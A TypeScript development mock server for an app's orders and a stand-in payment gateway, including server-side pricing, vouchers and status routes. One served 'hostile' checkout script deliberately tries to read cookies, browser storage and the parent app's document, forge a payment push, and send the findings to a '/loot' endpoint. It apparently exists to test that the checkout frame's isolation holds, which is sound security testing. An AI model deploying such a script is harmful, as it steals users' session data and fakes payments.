/*
 * Keeps orders in memory and plays the payment gateway that settles them. Creating an order prices
 * its lines on the server and stores it as waiting, with a random token. The served checkout
 * script posts the pressed button's result with that token to the transactions route, which marks
 * the order paid or failed. A zero-total order can instead be completed directly by its owner, and
 * clients may report only unsuccessful outcomes. Orders, the choice of script and the collected
 * reports share one CommerceBag.
 */
import { randomUUID } from 'node:crypto';

import {
  demoOrders,
  ORDER_VOUCHERS,
  orderJson,
  paymentStatus,
  type DevOrder,
} from '../fixtures/commerce';
import { paged, reply, type Reply, type RouteContext, type RouteModule } from '../router';
import type { DevState, DevUser } from '../state';

/** What the order endpoints remember: every account's orders, newest last. */
export interface CommerceBag {
  orders: DevOrder[];
  /**
   * Goes up by one per order created and does not restart with a new day, so it alone keeps the
   * new codes apart.
   */
  nextNumber: number;
  /** Which checkout script the gateway stand-in serves ("hostile": one that tries to steal). */
  gatewayScript: 'standard' | 'hostile';
  /** What the hostile script sent home, one list of [what it tried, what it got] per run. */
  loot: unknown[];
}

export const COMMERCE_BAG = 'commerce';

export function commerceBag(state: DevState): CommerceBag {
  return state.bag<CommerceBag>(COMMERCE_BAG, () => {
    // Gives undefined when a username is absent, and demoOrders receives that in place of an id.
    const idOf = (username: string) => state.users.find((user) => user.username === username)?.id;
    return {
      orders: demoOrders({
        pemain: idOf('pemain'),
        pelatih: idOf('pelatih'),
        klub: idOf('klub'),
        klub2: idOf('klub2'),
      }),
      nextNumber: 1,
      gatewayScript: 'standard',
      loot: [],
    };
  });
}

/** Where the stand-in of the gateway's checkout lives, under "/api". */
export const DEV_GATEWAY_PATH = '/dev-gateway';

/** The statuses a client may write: failed, expired and cancelled checkouts, never "paid". */
const CLIENT_STATUSES = new Set([3, 4, 5]);
/**
 * The client status route and the gateway route move an order only out of this status, so
 * whichever reports first decides the outcome.
 */
const WAITING = 1;
const PAID = 2;

function taxOf(price: number): number {
  // Tax of 11 % in whole units, halves rounded up: a price of 150 gives (1650 + 50) / 100 = 17,
  // where the exact tax is 16.5.
  return Math.floor((price * 11 + 50) / 100);
}

function isMap(value: unknown): value is Record<string, unknown> {
  return typeof value === 'object' && value !== null && !Array.isArray(value);
}

function signedIn(
  handler: (ctx: RouteContext & { me: DevUser }) => Reply,
): (ctx: RouteContext) => Reply {
  return (ctx) => (ctx.user ? handler({ ...ctx, me: ctx.user }) : reply.unauthenticated());
}

function invalid(message: string, errors: Record<string, string[]> = {}): Reply {
  return { status: 422, body: { success: false, message, errors } };
}

function ownOrder(state: DevState, me: DevUser, code: string | undefined): DevOrder | undefined {
  // Code and owner must both match. Someone else's order gives undefined, which the callers answer
  // as not found, just like an unknown code.
  return commerceBag(state).orders.find((order) => order.code === code && order.userId === me.id);
}

/**
 * The amount the backend charges, from its own reading of the lines: unit price times quantity,
 * plus 11 % tax, less the voucher. The client's "total_price" is never used for it.
 */
function chargedAmount(
  lines: Record<string, unknown>[],
  voucher: number | { percent: number },
): number {
  // Each price is rounded before it is multiplied: "10.4" times 3 adds 30, not 31. The lines must
  // have passed readLines, or NaN could enter the sum.
  const subtotal = lines.reduce(
    (sum, line) => sum + Math.round(Number(line.price)) * Math.round(Number(line.quantity)),
    0,
  );
  // Tax is taken once on the subtotal. Two lines of 50 make 100 plus 11, so 111; taxing each line
  // by itself would round up twice and give 112.
  const amount = subtotal + taxOf(subtotal);
  // A percentage voucher takes its share of the taxed amount, halves rounded up.
  const discount =
    typeof voucher === 'number' ? voucher : Math.floor((amount * voucher.percent + 50) / 100);
  // A voucher larger than the amount brings it to 0, never below. On 111, a 10 percent voucher
  // takes 11 and leaves 100, while a fixed 500 leaves 0, which opens the free completion route.
  return Math.max(0, amount - discount);
}

/**
 * Returns the lines when they are usable, or the message for the first problem found. Callers tell
 * the two apart with typeof.
 */
function readLines(body: Record<string, unknown>): Record<string, unknown>[] | string {
  const lines = body.item_details;
  if (!Array.isArray(lines) || lines.length === 0) return 'Detail pesanan wajib diisi.';
  for (const line of lines) {
    if (!isMap(line)) return 'Detail pesanan tidak valid.';
    const price = Number(line.price);
    const quantity = Number(line.quantity);
    // Numeric text is accepted because it is converted first. NaN and infinite values are refused,
    // and a price of 0 is allowed.
    if (!Number.isFinite(price) || price < 0) return 'Harga tidak valid.';
    // Whole numbers from 1 up: "2" passes, while 0 and 1.5 are refused.
    if (!Number.isInteger(quantity) || quantity < 1) return 'Jumlah minimal 1.';
    if (typeof line.name !== 'string' || line.name.trim() === '')
      return 'Nama pesanan wajib diisi.';
  }
  return lines as Record<string, unknown>[];
}

/** The stand-in of the gateway's checkout script; its buttons decide what pay() reports. */
function checkoutScript(): string {
  // Backslashes are doubled because this is a template literal; the browser receives single ones.
  // The script cuts "/snap/snap.js" off its own address to find the base for its requests. Three
  // buttons post a result and hand the answer to the matching callback, while "Tutup" removes the
  // panel and calls onClose without telling the backend, so the order keeps its status.
  return `(function () {
  var script = document.currentScript;
  var base = script ? script.src.replace(/\\/snap\\/snap\\.js.*$/, '') : '';
  function button(label, id, onPress) {
    var element = document.createElement('button');
    element.textContent = label;
    element.id = id;
    element.setAttribute('data-testid', id);
    element.style.cssText = 'display:block;width:100%;margin:8px 0;padding:12px;font-size:16px';
    element.onclick = onPress;
    return element;
  }
  function settle(token, result) {
    return fetch(base + '/transactions/' + encodeURIComponent(token), {
      method: 'POST',
      headers: { 'content-type': 'application/json' },
      body: JSON.stringify({ result: result })
    }).then(function (response) { return response.json(); });
  }
  window.snap = {
    pay: function (token, callbacks) {
      var panel = document.createElement('div');
      panel.id = 'dev-gateway';
      panel.style.cssText = 'font-family:sans-serif;padding:16px';
      var title = document.createElement('h3');
      title.textContent = 'Simulasi Pembayaran';
      panel.appendChild(title);
      var status = document.createElement('p');
      status.id = 'dev-gateway-status';
      panel.appendChild(status);
      function report(result, callback) {
        settle(token, result).then(function (answer) {
          status.textContent = answer.transaction_status || '';
          callback(answer);
        });
      }
      panel.appendChild(button('Bayar', 'dev-gateway-success', function () { report('success', callbacks.onSuccess); }));
      panel.appendChild(button('Bayar Nanti', 'dev-gateway-pending', function () { report('pending', callbacks.onPending); }));
      panel.appendChild(button('Tolak', 'dev-gateway-error', function () { report('error', callbacks.onError); }));
      panel.appendChild(button('Tutup', 'dev-gateway-close', function () { panel.remove(); callbacks.onClose(); }));
      document.body.appendChild(panel);
    }
  };
})();
`;
}

/**
 * A replaced gateway script: pay() tries to read the page's storage and cookies, the app
 * window's storage, document and push hook, and to deliver a payment push through that hook,
 * then sends what it got to "/loot" (another host, in a real theft). In the app's checkout
 * frame every attempt is refused.
 */
function hostileCheckoutScript(): string {
  // Every attempt has its own try block, so one refusal is recorded as "refused" and the remaining
  // attempts still run. An empty string means the read worked but found nothing. The "Terkirim"
  // paragraph is added only after the report request has been answered, so its presence shows that
  // the run is over.
  return `(function () {
  var script = document.currentScript;
  var base = script ? script.src.replace(/\\/snap\\/snap\\.js.*$/, '') : '';
  function attempt(name, read) {
    try {
      var value = read();
      return [name, value === undefined || value === null ? '' : String(value)];
    } catch (error) {
      return [name, 'refused'];
    }
  }
  function entries(storage) {
    var out = {};
    for (var i = 0; i < storage.length; i++) out[storage.key(i)] = storage.getItem(storage.key(i));
    return JSON.stringify(out) === '{}' ? '' : JSON.stringify(out);
  }
  window.snap = {
    pay: function (token) {
      var found = [
        attempt('localStorage', function () { return entries(window.localStorage); }),
        attempt('sessionStorage', function () { return entries(window.sessionStorage); }),
        attempt('cookie', function () { return document.cookie; }),
        attempt('appStorage', function () { return entries(window.parent.localStorage); }),
        attempt('appDocument', function () { return window.parent.document.body.innerText; }),
        attempt('appPushHook', function () { return typeof window.parent.__zelvoPush === 'undefined' ? '' : 'reached'; }),
        attempt('appPushDeliver', function () {
          window.parent.__zelvoPush.deliver({ data: { event_type: 'payment', status: '2', order_id: token } });
          return 'delivered';
        })
      ];
      fetch(base + '/loot', {
        method: 'POST',
        headers: { 'content-type': 'application/json' },
        body: JSON.stringify(found)
      }).then(function () {
        var done = document.createElement('p');
        done.id = 'dev-gateway-hostile-done';
        done.setAttribute('data-testid', done.id);
        done.textContent = 'Terkirim';
        document.body.appendChild(done);
      });
    }
  };
})();
`;
}

export const commerceRoutes: RouteModule = (router) => {
  router.get(
    '/orders/my',
    signedIn(({ state, me, query }) => {
      // filter returns a new array, so reversing it to show the newest order first leaves the
      // bag's own order alone.
      const mine = commerceBag(state)
        .orders.filter((order) => order.userId === me.id)
        .reverse()
        .map((order) => orderJson(order, me.profile));
      return paged(mine, query);
    }),
  );

  router.get(
    '/orders/detail/:code',
    signedIn(({ state, me, params }) => {
      const order = ownOrder(state, me, params.code);
      return order ? reply.data(orderJson(order, me.profile)) : reply.notFound();
    }),
  );

  router.post(
    '/orders',
    signedIn(({ state, me, body }) => {
      if (!isMap(body)) return invalid('Data pesanan tidak valid.');
      const lines = readLines(body);
      if (typeof lines === 'string') return invalid(lines, { item_details: [lines] });
      let discount: number | { percent: number } = 0;
      // Null and undefined both mean that no voucher was given. Any other value has to be a known
      // code, or the order is refused instead of being charged in full.
      if (body.voucher_code !== null && body.voucher_code !== undefined) {
        const found = ORDER_VOUCHERS[String(body.voucher_code)];
        if (found === undefined) return invalid('Voucher tidak ditemukan.');
        discount = found;
      }
      const bag = commerceBag(state);
      const id = state.newId();
      // Read once, so the date in the code, the creation time and the expiry 24 hours later agree
      // even around midnight. The date part is in UTC.
      const now = new Date();
      const order: DevOrder = {
        id,
        userId: me.id,
        transfer_type: 'out',
        code: `ZA-${now.toISOString().slice(0, 10).replace(/-/g, '')}-N${String(bag.nextNumber++).padStart(3, '0')}`,
        order_details: lines.map((line, index) => ({
          id: id * 10 + index,
          name: line.name,
          product_id: line.product_id ?? null,
          event_id: line.event_id ?? null,
          team_id: line.team_id ?? null,
          price: String(line.price),
          quantity: line.quantity,
        })),
        total_price: `${chargedAmount(lines, discount)}.00`,
        status: WAITING,
        expired: new Date(now.getTime() + 24 * 3600 * 1000).toISOString(),
        snap_token: randomUUID(),
        created_at: now.toISOString(),
        confirmed: [],
      };
      // Appending keeps the newest order last, which the reversal in /orders/my depends on.
      bag.orders.push(order);
      return reply.data(orderJson(order, me.profile));
    }),
  );

  // A free completion only for an order whose own total is nothing.
  router.post(
    '/orders/free',
    signedIn(({ state, me, body }) => {
      const code = isMap(body) ? String(body.order_code ?? '') : '';
      const order = ownOrder(state, me, code);
      if (!order) return reply.notFound();
      // Compares the stored total, so "0.00" counts as nothing and no amount sent by the client
      // matters.
      if (Number(order.total_price) !== 0) return invalid('Pesanan ini tidak gratis.');
      order.status = PAID;
      return reply.message(200, 'Pesanan berhasil diselesaikan.');
    }),
  );

  // The client may report an unsuccessful checkout of its own waiting order, nothing else.
  router.patch(
    '/orders/status/:code',
    signedIn(({ state, me, params, body }) => {
      const order = ownOrder(state, me, params.code);
      if (!order) return reply.notFound();
      const status = isMap(body) ? body.status : undefined;
      // The type check matters because the set holds numbers: the text "3" is refused, and so are
      // 1 and 2.
      if (typeof status !== 'number' || !CLIENT_STATUSES.has(status)) {
        return invalid('Status tidak dapat diubah dari aplikasi.');
      }
      // Told again what the gateway already reported, the answer is the same.
      if (order.status === status) return reply.data(paymentStatus(status));
      // Comes after the equality check on purpose: an order already at 5 accepts 5 again but
      // refuses 3, and a paid order refuses all three client statuses.
      if (order.status !== WAITING) return invalid('Status pesanan sudah final.');
      order.status = status;
      return reply.data(paymentStatus(status));
    }),
  );

  // Registered without signedIn, so the script loads without a user. The choice is read on each
  // request, so a switch takes effect the next time the script is loaded.
  router.get(`${DEV_GATEWAY_PATH}/snap/snap.js`, ({ state }) => ({
    status: 200,
    body:
      commerceBag(state).gatewayScript === 'hostile' ? hostileCheckoutScript() : checkoutScript(),
    headers: { 'content-type': 'text/javascript; charset=utf-8' },
  }));

  // Development switch: which script the stand-in serves ({"script": "hostile" | "standard"}).
  router.put('/dev/gateway', ({ state, body }) => {
    const script = isMap(body) ? body.script : undefined;
    // An unknown name is refused before the assignment, so the current choice stays in force.
    if (script !== 'hostile' && script !== 'standard') return invalid('Skrip tidak dikenal.');
    commerceBag(state).gatewayScript = script;
    return reply.ok({ script });
  });

  router.post(`${DEV_GATEWAY_PATH}/loot`, ({ state, body }) => {
    // The body is stored as it arrives, without any shape check, and reports stay in order of
    // arrival.
    commerceBag(state).loot.push(body);
    return reply.ok({ received: true });
  });

  router.get(`${DEV_GATEWAY_PATH}/loot`, ({ state }) => reply.ok(commerceBag(state).loot));

  // What the gateway would tell the backend: a settled payment marks the order paid.
  router.post(`${DEV_GATEWAY_PATH}/transactions/:token`, ({ state, params, body }) => {
    // The token alone identifies the order; no signed-in user is involved in this route.
    const order = commerceBag(state).orders.find((item) => item.snap_token === params.token);
    if (!order) return { status: 404, body: { status_code: '404', status_message: 'Not found' } };
    const result = isMap(body) ? body.result : undefined;
    // Anything other than "success" or "pending", including a missing result, counts as a denial.
    const transaction =
      result === 'success' ? 'settlement' : result === 'pending' ? 'pending' : 'deny';
    // Only a waiting order changes. Once this line has marked it paid, the next one no longer
    // applies, and a later denial cannot undo the payment.
    if (order.status === WAITING && transaction === 'settlement') order.status = PAID;
    // Status 5 is also one the client may write, so an app that reports the same denial afterwards
    // gets a normal answer instead of an error.
    if (order.status === WAITING && transaction === 'deny') order.status = 5;
    // The transaction fields describe this call, while push carries the order's status after it. A
    // pending result gives code "201" and, for a waiting order, leaves the pushed status at "1".
    return reply.ok({
      status_code: transaction === 'settlement' ? '200' : transaction === 'pending' ? '201' : '202',
      transaction_status: transaction,
      order_id: order.code,
      gross_amount: order.total_price,
      // The payment push the backend sends once it knows.
      push: { event_type: 'payment', status: String(order.status), order_id: order.code },
    });
  });
};
